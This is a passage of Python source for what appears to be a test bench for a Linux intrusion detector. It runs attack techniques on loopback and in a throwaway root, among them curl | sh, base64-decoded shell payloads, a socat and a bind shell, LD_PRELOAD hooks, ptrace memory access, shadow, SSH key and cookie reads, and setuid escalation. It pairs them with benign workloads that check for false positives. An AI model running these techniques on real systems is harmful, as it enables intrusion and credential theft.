def s_quick_memfd(lab):
    """A program run from a memfd that exits at once: only the exec record
    can tell."""
    code = ("import os\n"
            "fd=os.memfd_create('tw-scn-quick')\n"
            "os.write(fd,open('/bin/true','rb').read())\n"
            "os.execve(fd,['true'],{})\n")
    lab.spawn([sys.executable, "-c", code])
    return "memfd:tw-scn-quick"

def s_encoded_shell(lab):
    payload = base64.b64encode(b"sleep 3\n").decode()
    lab.spawn(["/bin/sh", "-c", f"echo {payload} | base64 -d | sh"])
    return payload

def s_xxd_shell(lab):
    if not shutil.which("xxd"):
        return None, "xxd missing"
    hexed = b"sleep 3.3\n".hex()
    lab.spawn(["/bin/sh", "-c", f"printf {hexed} | xxd -r -p | sh"])
    return hexed

def s_curl_pipe(lab):
    lab.spawn(["/bin/sh", "-c", f"curl -s http://127.0.0.1:{lab.http_port}/pipe.sh | sh"])
    return "pipe.sh"

def s_curl_subst(lab):
    lab.spawn(["/bin/bash", "-c", f'sh -c "$(curl -s http://127.0.0.1:{lab.http_port}/subst.sh)"'])
    return "sleep 3.41"

def s_curl_procsub(lab):
    lab.spawn(["/bin/bash", "-c", f"bash <(curl -s http://127.0.0.1:{lab.http_port}/procsub.sh)"])
    return "procsub.sh"

def s_curl_file(lab):
    script = f"/tmp/{lab.tag}-dl.sh"
    lab.cleanup.append(script)
    lab.spawn(["/bin/sh", "-c", f"curl -s -o {script} http://127.0.0.1:{lab.http_port}/file.sh && sh {script}"])
    return f"{lab.tag}-dl.sh"

def s_python_b64(lab):
    code = base64.b64encode(b"import time;time.sleep(3.5)").decode()
    lab.spawn([sys.executable, "-c", f"import base64;exec(base64.b64decode('{code}'))"])
    return code

def s_ld_preload_env(lab):
    env = dict(os.environ, LD_PRELOAD="/var/tmp/.libhook.so")
    lab.spawn(["/bin/sleep", "3"], env=env)
    return "/var/tmp/.libhook.so"

def s_ld_audit(lab):
    env = dict(os.environ, LD_AUDIT=f"/var/tmp/{lab.tag}-audit.so")
    lab.spawn(["/bin/sleep", "3"], env=env)
    return f"{lab.tag}-audit.so"

def s_preload_wipes_itself(lab):
    """A preload library that erases LD_PRELOAD from its environment the
    moment it is loaded: only a look at the exec itself still sees it."""
    if not shutil.which("cc"):
        return None, "no C compiler"
    src = os.path.join(lab.tmp, "wipe.c")
    write(src, "#include <string.h>\nextern char **environ;\n"
               "__attribute__((constructor)) static void wipe(void) {\n"
               "  for (char **e = environ; *e; ++e)\n"
               "    if (strncmp(*e, \"LD_PRELOAD=\", 11) == 0) memset(*e, 0, strlen(*e));\n}\n")
    lib = f"/var/tmp/{lab.tag}-wipe.so"
    subprocess.run(["cc", "-shared", "-fPIC", "-o", lib, src], check=True)
    lab.cleanup.append(lib)
    env = dict(os.environ, LD_PRELOAD=lib)
    lab.spawn(["/bin/sleep", "3"], env=env)
    return f"{lab.tag}-wipe.so"

def s_socat_exec(lab):
    if not shutil.which("socat"):
        return None, "socat missing"
    port = listener(hold=4)
    lab.spawn(["socat", f"TCP:127.0.0.1:{port}", "EXEC:/bin/sh"])
    return f"TCP:127.0.0.1:{port}"


def victim(lab, seconds=6):
    """A program of the same user for the memory scenarios to go after."""
    return lab.spawn(["/bin/sleep", str(seconds)])

def s_ptrace_attach(lab):
    """A program that is no debugger attaches to another with ptrace."""
    v = victim(lab)
    code = ("import ctypes,time\nlibc=ctypes.CDLL(None,use_errno=True)\n"
            f"libc.ptrace(16,{v.pid},0,0)\ntime.sleep(0.5)\nlibc.ptrace(17,{v.pid},0,0)\n")
    lab.spawn([sys.executable, "-c", code])
    return f"Target: sleep ({v.pid})"

def s_proc_mem(lab):
    v = victim(lab)
    code = f"import os,time\nfd=os.open('/proc/{v.pid}/mem',os.O_RDWR)\ntime.sleep(0.5)\n"
    lab.spawn([sys.executable, "-c", code])
    return f"Through: /proc/{v.pid}/mem"

def s_vm_writev(lab):
    v = victim(lab)
    code = ("import ctypes\nlibc=ctypes.CDLL(None,use_errno=True)\n"
            "class V(ctypes.Structure): _fields_=[('b',ctypes.c_void_p),('n',ctypes.c_size_t)]\n"
            "buf=ctypes.create_string_buffer(8)\n"
            "l=V(ctypes.cast(buf,ctypes.c_void_p),8); r=V(0x10000,8)\n"
            f"libc.process_vm_writev({v.pid},ctypes.byref(l),1,ctypes.byref(r),1,0)\n")
    lab.spawn([sys.executable, "-c", code])
    return f"Target: sleep ({v.pid})"

def s_gdb_no_terminal(lab):
    """A debugger run by a script, with no terminal, reading another
    program's memory: how credentials are lifted from a running agent."""
    if not shutil.which("gdb"):
        return None, "gdb missing"
    v = victim(lab)
    lab.spawn(["gdb", "-q", "-batch", "-nx", "-p", str(v.pid), "-ex", "info registers rip"])
    return f"Target: sleep ({v.pid})"

def s_userns(lab):
    if not shutil.which("unshare"):
        return None, "unshare missing"
    lab.spawn(["unshare", "-Ur", "/bin/sleep", "0.37"])
    return "sleep 0.37"

def s_userns_writable(lab):
    tool = shutil.which("unshare")
    if not tool:
        return None, "unshare missing"
    copy = lab.program_copy(tool, f"/var/tmp/{lab.tag}-ns")
    lab.spawn([copy, "-Ur", "/bin/sleep", "0.38"])
    return f"{lab.tag}-ns"

def s_chattr(lab):
    if not shutil.which("chattr") or os.geteuid() != 0:
        return None, "needs chattr and root"
    f = os.path.join(lab.tmp, "locked-implant")
    write(f, "#!/bin/sh\n")
    lab.spawn(["/bin/sh", "-c", f"chattr +i {f}; sleep 0.5; chattr -i {f}"])
    return "locked-implant"

def s_module(lab):
    if "kernel module loads" in lab.start_finding:
        return None, "this kernel reports no module loads"
    code = ("import ctypes,os\nlibc=ctypes.CDLL(None,use_errno=True)\n"
            "fd=os.open('/dev/null',os.O_RDONLY)\nlibc.syscall(313,fd,b'',0)\n")
    lab.spawn([sys.executable, "-c", code])
    return "asked the kernel to load a module"

def s_shadow_read(lab):
    """A script reads the password hashes (the disposable root's copy)."""
    shadow = f"{lab.root}/etc/shadow"
    lab.spawn([sys.executable, "-c", f"h=open({shadow!r}).read()\n"])
    return "etc/shadow (password hashes)"

def s_key_copy(lab):
    """Root copies another user's SSH private key."""
    key = f"{lab.home}/.ssh/id_ed25519"
    lab.spawn(["cp", key, os.path.join(lab.tmp, "loot-key")])
    return ".ssh/id_ed25519 (SSH private key)"

def s_cookie_read(lab):
    """python reads another user's browser cookie store."""
    store = f"{lab.home}/.mozilla/firefox/k3x9.default-release/cookies.sqlite"
    lab.spawn([sys.executable, "-c", f"import shutil\nshutil.copyfile({store!r},'/dev/null')\n"])
    return "cookies.sqlite (Firefox cookie store)"

def caps_target(lab, name):
    """A copy of a small program in the lab's tree to give capabilities."""
    return lab.program_copy(shutil.which("true") or "/bin/true", os.path.join(lab.tmp, "caps", name))

def s_setcap(lab):
    tool = shutil.which("setcap")
    if not tool or os.geteuid() != 0:
        return None, "needs setcap (libcap2-bin) and root"
    target = caps_target(lab, "py-helper")
    lab.spawn([tool, "cap_setuid+ep", target])
    return "caps/py-helper"

def s_setxattr_caps(lab):
    """The same without setcap: the raw security.capability value."""
    if os.geteuid() != 0:
        return None, "needs root"
    target = caps_target(lab, "raw-helper")
    # vfs_cap_data revision 2, effective, permitted: cap_setuid.
    value = struct.pack("<5I", 0x02000001, 1 << 7, 0, 0, 0)
    lab.spawn([sys.executable, "-c", f"import os\nos.setxattr({target!r},'security.capability',{value!r})\n"])
    return "caps/raw-helper"

def s_setuid_gain(lab):
    """A process of a user makes itself root with setuid(0), through a
    capability it inherited (what a kernel exploit's first step hands it),
    having run no set-uid or capability program."""
    tool = shutil.which("setpriv")
    if not tool or os.geteuid() != 0 or not os.path.exists("/usr/bin/python3"):
        return None, "needs setpriv, /usr/bin/python3 and root"
    lab.spawn([tool, "--reuid=1000", "--regid=1000", "--clear-groups", "--inh-caps=+setuid", "--ambient-caps=+setuid",
               "/usr/bin/python3", "-c", "import os\nos.setuid(0)\n"])
    return "Through: setuid"

MAP_WRITER = ("import mmap,os,sys\nfd=os.open(sys.argv[1],os.O_RDWR)\n"
              "m=mmap.mmap(fd,0,mmap.MAP_SHARED,mmap.PROT_WRITE|mmap.PROT_READ)\n")

def s_map_passwd(lab):
    """The account file mapped shared and writable: changed later without a
    write call."""
    lab.spawn([sys.executable, "-c", MAP_WRITER, f"{lab.root}/etc/passwd"])
    return "etc/passwd, a start-up file"

def s_map_program(lab):
    """A copy of a program mapped shared and writable: patched in place."""
    target = lab.program_copy(shutil.which("true") or "/bin/true", os.path.join(lab.tmp, "maps", "agent"))
    lab.spawn([sys.executable, "-c", MAP_WRITER, target])
    return "maps/agent, a program"

def s_mprotect_program(lab):
    """The same mapping made read-only first, then writable with mprotect."""
    target = lab.program_copy(shutil.which("true") or "/bin/true", os.path.join(lab.tmp, "maps", "late-agent"))
    code = ("import ctypes,os,sys\nlibc=ctypes.CDLL(None,use_errno=True)\n"
            "libc.mmap.restype=ctypes.c_void_p\n"
            "libc.mmap.argtypes=[ctypes.c_void_p,ctypes.c_size_t,ctypes.c_int,ctypes.c_int,ctypes.c_int,ctypes.c_long]\n"
            "fd=os.open(sys.argv[1],os.O_RDWR)\naddr=libc.mmap(None,4096,1,1,fd,0)\n"
            "assert libc.mprotect(ctypes.c_void_p(addr),4096,3)==0\n")
    lab.spawn([sys.executable, "-c", code, target])
    return "maps/late-agent, a program"

def s_long_cmdline(lab):
    """A payload after 20 KiB of padding in a shell's -c program."""
    pad = "# tw-pad " + "x" * 20000 + "\n"
    lab.spawn(["/bin/sh", "-c", pad + "sleep 3.7"])
    return "# tw-pad"

def s_bind_shell(lab):
    """sh -i on a connection a program accepted: a bind shell."""
    code = ("import socket,os\nsrv=socket.socket()\nsrv.bind(('127.0.0.1',0))\nsrv.listen(1)\n"
            "print(srv.getsockname()[1],flush=True)\nc,_=srv.accept()\n"
            "for fd in (0,1,2): os.dup2(c.fileno(),fd)\nos.execv('/bin/sh',['sh','-i'])\n")
    p = lab.spawn([sys.executable, "-c", code], stdout=subprocess.PIPE)
    port = int(p.stdout.readline())
    c = socket.create_connection(("127.0.0.1", port))
    threading.Timer(5, c.close).start()
    return f"Remote: 127.0.0.1:{c.getsockname()[1]}"

class S:
    """One scenario: what it simulates and what must be found."""

    def __init__(self, name, tech, source, title, min_sev, act, bpf=False, phase=1):
        self.name, self.tech, self.source, self.title = name, tech, source, title
        self.min_sev, self.act, self.bpf, self.phase = min_sev, act, bpf, phase
        self.needle = None
        self.note = ""
        self.got = None


SCENARIOS = [
    # Persistence
    S("cron.d drop-in", "T1053.003", "Persistence", "Cron job added", "high", s_cron_d),
    S("/etc/crontab append", "T1053.003", "Persistence", "Cron job added", "high", s_crontab),
    S("user crontab", "T1053.003", "Persistence", "Cron job added", "high", s_user_crontab),
    S("at job", "T1053.002", "Persistence", "At job added", "high", s_at_job),
    S("systemd service unit", "T1543.002", "Persistence", "Systemd unit added", "high", s_systemd_service),
    S("systemd user timer", "T1053.006", "Persistence", "Systemd timer added", "high", s_systemd_timer),
    S("user unit in ~/.config/systemd/user", "T1543.002", "Persistence", "Systemd unit added", "high", s_user_unit_config),
    S("user unit in ~/.local/share/systemd/user", "T1543.002", "Persistence", "Systemd unit added", "high", s_user_unit_share),
    S("XDG autostart entry", "T1547.013", "Persistence", "Autostart entry added", "high", s_autostart),
    S("~/.bashrc reverse shell line", "T1546.004", "Persistence", "Shell start-up file changed", "high", s_bashrc),
    S("~/.bash_logout", "T1546.004", "Persistence", "Shell start-up file changed", "high", s_bash_logout),
    S("/etc/profile.d script", "T1546.004", "Persistence", "Shell start-up file changed", "high", s_profile_d),
    S("/etc/update-motd.d script", "T1037", "Persistence", "Login message script added", "high", s_motd),
    S("uid-0 line in /etc/passwd", "T1136.001", "Persistence", "Root account added", "critical", s_passwd_root),
    S("sudoers.d NOPASSWD drop-in", "T1548.003", "Persistence", "Sudo rule added", "critical", s_sudoers_d),
    S("ld.so.conf.d search path", "T1574.006", "Persistence", "Library search path added", "high", s_ld_so_conf),
    S("SSH authorized_keys", "T1098.004", "Persistence", "SSH key authorised", "high", s_authorized_keys),
    S("ld.so.preload", "T1574.006", "Persistence", "Library preload added", "critical", s_ld_preload),
    S("rc.local", "T1037.004", "Persistence", "Boot script changed", "high", s_rc_local),
    S("cron job by a program named apt-get holding dpkg's lock", "T1053.003", "Persistence", "Cron job added", "high",
      s_fake_apt),
    # DNS
    S("hosts tampering", "T1565.001", "DNS", "Well-known domain redirected", "high", s_hosts),
    S("hosts redirect of a sign-in domain", "T1565.001", "DNS", "Well-known domain redirected", "high", s_hosts_signin),
    S("resolver changed in the file resolv.conf links to", "T1557", "DNS", "Resolver changed", "medium", s_resolv_linked),
    S("resolver hijack", "T1557", "DNS", "Resolver changed", "medium", s_resolv, phase=2),
    S("nsswitch module", "T1574", "DNS", "Name service switch changed", "medium", s_nsswitch),
    S("look-up to a rogue resolver", "T1071.004", "DNS", "Look-up to an unknown resolver", "medium", s_rogue_resolver),
    # Ransomware and files
    S("openssl encryption of 50 files, one process each", "T1486", "Files", "Ransomware burst", "critical", s_burst),
    S("encryption in a staging folder, then renamed in", "T1486", "Files", "Ransomware burst", "critical", s_staging),
    S("one file every 0.55 s", "T1486", "Files", "Ransomware burst", "critical", s_pace),
    S("intermittent encryption (4 KiB of every 16 KiB)", "T1486", "Files", "Ransomware burst", "critical", s_intermittent),
    S("base64-encoded ciphertext", "T1486", "Files", "Ransomware burst", "critical", s_base64_cipher),
    S("gpg --symmetric of 40 documents, each original deleted", "T1486", "Files", "Ransomware burst", "critical",
      s_gpg_twins),
    S("set-uid bit", "T1548.001", "Files", "Set-user-ID program created", "high", s_suid),
    S("history clearing", "T1070.003", "Files", "Shell history cleared", "medium", s_history),
    # Execution
    S("/dev/shm execution", "T1105", "Process", "Program run from shared memory", "critical", s_dev_shm),
    S("/run/lock execution", "T1105", "Process", "Program run from a world-writable folder", "high", s_run_lock),
    S("ld-linux-x86-64.so.2 /dev/shm/x", "T1105", "Process", "Program run from shared memory", "critical", s_loader),
    S("#! script run from /dev/shm", "T1105", "Process", "Program run from shared memory", "critical", s_shebang),
    S("fileless (deleted binary)", "T1070.004", "Process", "Program running from a deleted file", "critical", s_fileless),
    S("self-deleting binary under /opt", "T1070.004", "Process", "Program running from a deleted file", "critical",
      s_self_deleting_opt),
    S("sealed memfd run by a program that is no container runtime", "T1620", "Process",
      "Fileless program running from memory", "critical", s_sealed_memfd),
    S("memfd program that exits at once", "T1620", "Process", "Fileless program running from memory", "critical",
      s_quick_memfd, bpf=True),
    S("renamed copy of bash in a home folder", "T1036.003", "Process", "Renamed copy of a system program", "high",
      s_renamed_bash),
    S("renamed copy of bash in /var/tmp", "T1036.003", "Process", "Renamed copy of a system program", "high",
      s_renamed_bash_var_tmp),
    # Reverse shells
    S("reverse shell (bash -i >& /dev/tcp)", "T1059.004", "Process", "Reverse shell", "critical", s_reverse_shell),
    S("UDP reverse shell (bash -i >& /dev/udp)", "T1059.004", "Process", "Reverse shell", "critical", s_udp_shell),
    S("UDP beacon to a callback port", "T1571", "Network", "UDP Connection to callback port 4444", "high", s_udp_beacon,
      bpf=True),
    S("bash exec 5<>/dev/tcp with a while-read loop", "T1059.004", "Process", "Shell connected to a remote peer", "high",
      s_dev_tcp_loop),
    S("mkfifo + sh -i + nc without -e", "T1059.004", "Process", "Shell driven over a network channel", "critical",
      s_fifo_nc),
    S("nc | cat | sh (two hops)", "T1059.004", "Process", "Shell driven over a network channel", "critical", s_nc_cat),
    S("nc | tee log | bash", "T1059.004", "Process", "Shell driven over a network channel", "critical", s_nc_tee),
    S("mkfifo; cat f | sh -i | nc > f", "T1059.004", "Process", "Shell driven over a network channel", "critical",
      s_fifo_cat),
    S("python relay between a TCP socket and a socketpair", "T1059.004", "Process",
      "Shell driven over a network channel", "critical", s_socketpair_relay),
    S("nc | script -qc 'sh -i' (a pty holder fed by a relay)", "T1059.004", "Process",
      "Shell driven over a network channel", "critical", s_pty_script),
    S("python command loop over subprocess", "T1059", "Process", "Shell commands run for a network peer", "critical",
      s_python_loop),
    S("python pty relay leaving its own stdio alone", "T1059.004", "Process", "Shell driven over a network channel",
      "critical", s_python_pty),
    S("ruby fork + IO.popen", "T1059", "Process", "Shell commands run for a network peer", "critical", s_ruby),
    # gawk's coprocess shells live 0.6 s: the fallback knows their channel
    # only by reading /proc (their descriptors, then who holds the other
    # ends) while they still run, which a loaded machine does not always
    # leave time for. The kernel's exec record carries it.
    S("gawk /inet/tcp", "T1059", "Process", "Shell commands run for a network peer", "critical", s_gawk, bpf=True),
    S("socat executing a shell", "T1059", "Process", "Network relay executing a program", "high", s_socat_exec),
    # Download and decode
    S("encoded shell (base64 -d | sh)", "T1140", "Process", "Decoded payload piped into a shell", "high", s_encoded_shell),
    S("xxd -r -p | sh", "T1140", "Process", "Decoded payload piped into a shell", "high", s_xxd_shell),
    S("curl | sh", "T1105", "Process", "Download piped into a shell", "high", s_curl_pipe),
    S('sh -c "$(curl …)"', "T1105", "Process", "Downloaded or decoded text run as a program", "high", s_curl_subst,
      bpf=True),
    S("bash <(curl …)", "T1105", "Process", "Downloaded or decoded text run as a program", "high", s_curl_procsub,
      bpf=True),
    S("curl -o /tmp/x.sh && sh /tmp/x.sh", "T1105", "Process", "Program run from a world-writable folder", "high",
      s_curl_file),
    S("bash /proc/self/fd/3 3<script in /dev/shm", "T1105", "Process", "Program run from shared memory", "critical",
      s_procfd_script),
    S("python3 /proc/self/fd/N of a deleted script", "T1070.004", "Process", "Program running from a deleted file",
      "critical", s_deleted_fd_script),
    S("exec 3< <(curl …); bash /dev/fd/3", "T1105", "Process", "Downloaded or decoded text run as a program", "high",
      s_devfd_download, bpf=True),
    S("python3 -c 'exec(b64decode(…))'", "T1140", "Process", "Decoded code run by an interpreter", "high", s_python_b64),
    # Loader
    S("LD_PRELOAD in the environment", "T1574.006", "Process", "LD_PRELOAD in a new process", "high", s_ld_preload_env),
    S("LD_AUDIT in the environment", "T1574.006", "Process", "LD_AUDIT in a new process", "high", s_ld_audit),
    S("preload library that wipes LD_PRELOAD", "T1574.006", "Process", "LD_PRELOAD in a new process", "high",
      s_preload_wipes_itself, bpf=True),
    # Other processes' memory, the kernel and its namespaces
    S("ptrace attach by a program that is no debugger", "T1055", "Process", "Another program's memory accessed", "high",
      s_ptrace_attach, bpf=True),
    S("/proc/<pid>/mem opened for writing", "T1055", "Process", "Another program's memory accessed", "high", s_proc_mem,
      bpf=True),
    S("process_vm_writev into another program", "T1055", "Process", "Another program's memory accessed", "high",
      s_vm_writev, bpf=True),
    S("debugger without a terminal attaching to another program", "T1055", "Process",
      "Another program's memory accessed", "high", s_gdb_no_terminal, bpf=True),
    S("unshare -Ur (a new user namespace)", "T1611", "Process", "User namespace created", "medium", s_userns, bpf=True),
    S("user namespace made by a copy of unshare in /var/tmp", "T1068", "Process",
      "User namespace made by a program from a writable folder", "high", s_userns_writable, bpf=True),
    S("chattr +i on a planted file", "T1222.002", "Process", "File made immutable or append-only", "high", s_chattr,
      bpf=True),
    S("finit_module from a script", "T1547.006", "Process", "Kernel module load", "high", s_module, bpf=True),
    # Credentials
    S("password hashes read by a script", "T1552", "Process", "Secret file read", "high", s_shadow_read, bpf=True),
    S("another user's SSH private key copied", "T1552", "Process", "Secret file read", "high", s_key_copy, bpf=True),
    S("another user's browser cookie store read by python", "T1552", "Process", "Secret file read", "high",
      s_cookie_read, bpf=True),
    S("setcap cap_setuid+ep on a copied program", "T1548", "Process", "File capability set", "critical", s_setcap,
      bpf=True),
    S("security.capability written with os.setxattr", "T1548", "Process", "File capability set", "critical",
      s_setxattr_caps, bpf=True),
    S("setuid(0) by a user's process holding an inherited capability", "T1068", "Process",
      "Root gained outside a privileged program", "critical", s_setuid_gain, bpf=True),
    S("account file mapped shared and writable by python", "T1554", "Process", "File mapped shared and writable",
      "high", s_map_passwd, bpf=True),
    S("copy of a program mapped shared and writable by python", "T1554", "Process", "File mapped shared and writable",
      "high", s_map_program, bpf=True),
    S("copy of a program mapped shared read-only, then made writable with mprotect", "T1554", "Process",
      "File mapped shared and writable", "high", s_mprotect_program, bpf=True),
    S("payload after 20 KiB of padding in sh -c", "T1027", "Process", "Inline program too long to read whole", "medium",
      s_long_cmdline, bpf=True),
    S("bind shell (sh -i on an accepted connection)", "T1059.004", "Process", "Reverse shell", "critical", s_bind_shell),
]


# ---- benign workload -----------------------------------------------------

def benign_build(lab):
    d = os.path.join(lab.docs, "tinyproj")
    os.makedirs(d, exist_ok=True)
    for i in range(12):
        write(f"{d}/m{i}.c", f"int f{i}(int x) {{ return x * {i} + 1; }}\n")
    write(f"{d}/main.c", "int f0(int);\nint main(void) { return f0(0) - 1; }\n")
    write(f"{d}/Makefile", "OBJS=$(patsubst %.c,%.o,$(wildcard *.c))\napp: $(OBJS)\n\tcc -o $@ $^\n%.o: %.c\n\tcc -O2 -c $< -o $@\n")
    subprocess.run(["make", "-s", "-j2", "-C", d], check=True, stdout=subprocess.DEVNULL)
    subprocess.run([os.path.join(d, "app")], check=True)

def benign_archives(lab):
    """Compressors at work on the watched folder: gzip -r of 200 logs, a
    tarball, xz and zstd."""
    logs = os.path.join(lab.docs, "logs")
    os.makedirs(logs, exist_ok=True)
    rnd = random.Random(7)
    for i in range(200):
        lines = "".join(f"2024-05-{i % 28 + 1:02d} 12:{j % 60:02d} service[{rnd.randint(100, 999)}]: request {j} ok\n"
                        for j in range(120))
        write(f"{logs}/app-{i:03d}.log", lines)
    subprocess.run(["gzip", "-r", logs], check=True)
    subprocess.run(["tar", "czf", os.path.join(lab.docs, "logs.tar.gz"), "-C", lab.docs, "logs", "tinyproj"], check=True)
    subprocess.run(["tar", "cf", os.path.join(lab.docs, "notes.tar"), "-C", lab.docs, "tinyproj"], check=True)
    if shutil.which("xz"):
        subprocess.run(["xz", "-T1", os.path.join(lab.docs, "notes.tar")], check=True)
    if shutil.which("zstd"):
        bundle = os.path.join(lab.docs, "bundle.tar")
        subprocess.run(["tar", "cf", bundle, "-C", lab.docs, "logs"], check=True)
        subprocess.run(["zstd", "-q", "--rm", bundle], check=True)

def benign_alias(lab):
    write(f"{lab.home}/.bashrc", "alias gs='git status'\n", append=True)
    write(f"{lab.home}/.bashrc", 'export PATH="$HOME/.local/bin:$PATH"\n', append=True)

def benign_dev_tools(lab):
    """A developer's day beside the build: git, an SSH key, a virtual
    environment, all in the watched folder."""
    d = os.path.join(lab.docs, "tinyproj")
    if shutil.which("git"):
        git = ["git", "-C", d, "-c", "user.name=Alice", "-c", "user.email=alice@localhost"]
        subprocess.run(git + ["init", "-q"], check=True)
        subprocess.run(git + ["add", "-A"], check=True)
        subprocess.run(git + ["commit", "-q", "-m", "first"], check=True)
        subprocess.run(git + ["gc", "-q"], check=True)
    if shutil.which("ssh-keygen"):
        keys = os.path.join(lab.docs, "keys")
        os.makedirs(keys, exist_ok=True)
        subprocess.run(["ssh-keygen", "-q", "-t", "ed25519", "-N", "", "-C", "alice@laptop", "-f",
                        os.path.join(keys, "id_ed25519")], check=True)
    subprocess.run([sys.executable, "-m", "venv", "--without-pip", os.path.join(lab.docs, "venv")], check=True)

def as_alice():
    os.setgid(1000)
    os.setgroups([])
    os.setuid(1000)

def benign_own_secrets(lab):
    """Alice's own programs on her own secrets: ssh-keygen reads her key,
    her browser-like python opens its cookie store."""
    key = f"{lab.home}/.ssh/id_ed25519"
    if os.geteuid() != 0:
        return
    if shutil.which("ssh-keygen"):
        subprocess.run(["ssh-keygen", "-y", "-f", key], preexec_fn=as_alice, stdout=subprocess.DEVNULL, check=True)
    store = f"{lab.home}/.mozilla/firefox/k3x9.default-release/cookies.sqlite"
    # The system's python: this one may live where she cannot reach it.
    python = "/usr/bin/python3" if os.path.exists("/usr/bin/python3") else sys.executable
    subprocess.run([python, "-c", f"open({store!r},'rb').read()"], preexec_fn=as_alice, check=True)

def benign_sqlite_wal(lab):
    """A database in WAL mode in the watched folder: sqlite maps its -shm
    file shared and writable."""
    import sqlite3
    db = sqlite3.connect(os.path.join(lab.docs, "notes.db"))
    db.execute("pragma journal_mode=wal")
    db.execute("create table if not exists n(id integer primary key, body text)")
    for i in range(50):
        db.execute("insert into n(body) values (?)", (f"note {i}",))
        db.commit()
    if not os.path.exists(os.path.join(lab.docs, "notes.db-shm")):
        raise SystemExit("sqlite made no -shm file: the benign mapping was not exercised")
    db.close()

def benign_unit_tests(lab):
    tests = os.path.join(os.path.dirname(lab.engine_bin), "engine_sentinel_tests")
    if os.path.exists(tests):
        subprocess.run([tests, "--gtest_filter=Rule/*:Burst.*:Entropy.*:PersistenceRules.*:DnsRules.*:GameMode.*"],
                       stdout=subprocess.DEVNULL, check=True)
    subprocess.run([sys.executable, "-c", "import json,unittest; assert json.loads('[1]') == [1]"], check=True)

def benign_dpkg(lab):
    """Install and remove a tiny package into the disposable root with the
    real dpkg (its own database there, no maintainer scripts)."""
    if not shutil.which("dpkg-deb") or not shutil.which("dpkg"):
        return "dpkg missing"
    pkg = os.path.join(lab.tmp, "pkg")
    write(f"{pkg}/DEBIAN/control", "Package: tw-bench\nVersion: 1.0\nArchitecture: all\n"
          "Maintainer: bench <bench@localhost>\nDescription: benign package\n a cron job and a profile script\n")
    write(f"{pkg}/etc/cron.d/tw-bench", "0 4 * * * root /usr/bin/true\n")
    write(f"{pkg}/etc/profile.d/tw-bench.sh", "export TW_BENCH=1\n")
    write(f"{pkg}/usr/share/doc/tw-bench/README", "benign\n")
    deb = os.path.join(lab.tmp, "tw-bench.deb")
    subprocess.run(["dpkg-deb", "--root-owner-group", "--build", pkg, deb], stdout=subprocess.DEVNULL, check=True)
    admin = f"{lab.root}/var/lib/dpkg"
    for d in ["info", "updates", "triggers"]:
        os.makedirs(f"{admin}/{d}", exist_ok=True)
    for f in ["status", "available"]:
        open(f"{admin}/{f}", "a").close()
    common = ["dpkg", f"--instdir={lab.root}", f"--admindir={admin}", "--log=/dev/null",
              "--force-script-chrootless", "--force-not-root", "--no-triggers"]
    subprocess.run(common + ["-i", deb], stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL, check=True)
    time.sleep(1)
    subprocess.run(common + ["-r", "tw-bench"], stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL, check=True)

def benign_editing(lab):
    d = os.path.join(lab.docs, "notes")
    os.makedirs(d, exist_ok=True)
    for i in range(20):
        p = f"{d}/note-{i % 5}.md"
        write(f"{p}.swp", f"# Note {i}\n" + "Some words typed by a person. " * (i + 1) + "\n")
        os.replace(f"{p}.swp", p)
        time.sleep(0.6)

def coordinator():
    """A loopback peer that keeps whatever connects to it for 60 s: an
    editor's remote end, a CI coordinator. Returns its port."""
    srv = socket.socket()
    srv.bind(("127.0.0.1", 0))
    srv.listen(8)

    def run():
        held = []
        srv.settimeout(60)
        end = time.time() + 60
        while time.time() < end:
            try:
                c, _ = srv.accept()
            except OSError:
                break
            held.append(c)
        for c in held:
            c.close()
        srv.close()
    threading.Thread(target=run, daemon=True).start()
    return srv.getsockname()[1]

def small_project(lab, name):
    d = os.path.join(lab.docs, name)
    os.makedirs(d, exist_ok=True)
    for i in range(4):
        write(f"{d}/m{i}.c", f"int g{i}(int x) {{ return x + {i}; }}\n")
    write(f"{d}/main.c", "int g0(int);\nint main(void) { return g0(0); }\n")
    write(f"{d}/Makefile", "OBJS=$(patsubst %.c,%.o,$(wildcard *.c))\napp: $(OBJS)\n\tcc -o $@ $^\n%.o: %.c\n\tcc -c $< -o $@\n")
    return d

# The host of an editor's terminal: it holds a connection to its remote end
# and starts a separate terminal helper (a program of its own), which runs
# an interactive shell on a pty and types a build into it.
TERMINAL_HELPER = r"""
import os, pty, sys, time
pid, fd = pty.fork()
if pid == 0:
    os.execv('/bin/bash', ['bash', '--norc', '--noprofile', '-i'])
os.write(fd, ('make -s -C %s && %s/app; exit\n' % (sys.argv[1], sys.argv[1])).encode())
while True:
    try:
        if not os.read(fd, 4096):
            break
    except OSError:
        break
os.waitpid(pid, 0)
"""

def benign_terminal_host(lab):
    d = small_project(lab, "termproj")
    helper = os.path.join(lab.tmp, "term-helper.py")
    write(helper, TERMINAL_HELPER)
    port = coordinator()
    host = ("import socket,subprocess,sys\n"
            f"s=socket.create_connection(('127.0.0.1',{port}))\n"
            f"subprocess.run([sys.executable,{helper!r},{d!r}],check=True)\n"
            "s.close()\n")
    subprocess.run([sys.executable, "-c", host], check=True, timeout=120)

def benign_ci_runner(lab):
    """A CI agent holding its coordinator's connection builds and runs."""
    d = small_project(lab, "ciproj")
    port = coordinator()
    agent = ("import socket,subprocess\n"
             f"s=socket.create_connection(('127.0.0.1',{port}))\n"
             f"subprocess.run(['/bin/sh','-c','make -s -C {d} && {d}/app'],check=True)\n"
             "s.close()\n")
    # Its output goes to the runner's log through a pipe, which the build
    # inherits: a pipe both write, read by neither of them.
    subprocess.run([sys.executable, "-c", agent], check=True, timeout=120, stdout=subprocess.PIPE)

def benign_debugger(lab):
    """In a terminal: gdb runs the user's program as its child, then
    attaches to another of the user's programs."""
    if not shutil.which("gdb"):
        return
    d = os.path.join(lab.docs, "termproj")
    script = (f"{d}/app & gdb -q -batch -nx -ex run {d}/app >/dev/null 2>&1; "
              "sleep 5 & gdb -q -batch -nx -p $! -ex 'info registers rip' >/dev/null 2>&1; kill $!; exit\n")
    code = ("import os,pty\npid,fd=pty.fork()\n"
            "if pid==0: os.execv('/bin/sh',['sh','-c',%r])\n"
            "while True:\n  try:\n    if not os.read(fd,4096): break\n  except OSError: break\n"
            "os.waitpid(pid,0)\n") % script
    subprocess.run([sys.executable, "-c", code], check=True, timeout=120)

def media_bytes(kind, rnd, n=48 * 1024):
    """A photo, a video or a password safe as a whole file of its format
    (so a reader that checks the structure takes it), its payload random
    like the compressed data of the real ones."""
    body = rnd.randbytes(n)
    if kind == ".jpg":
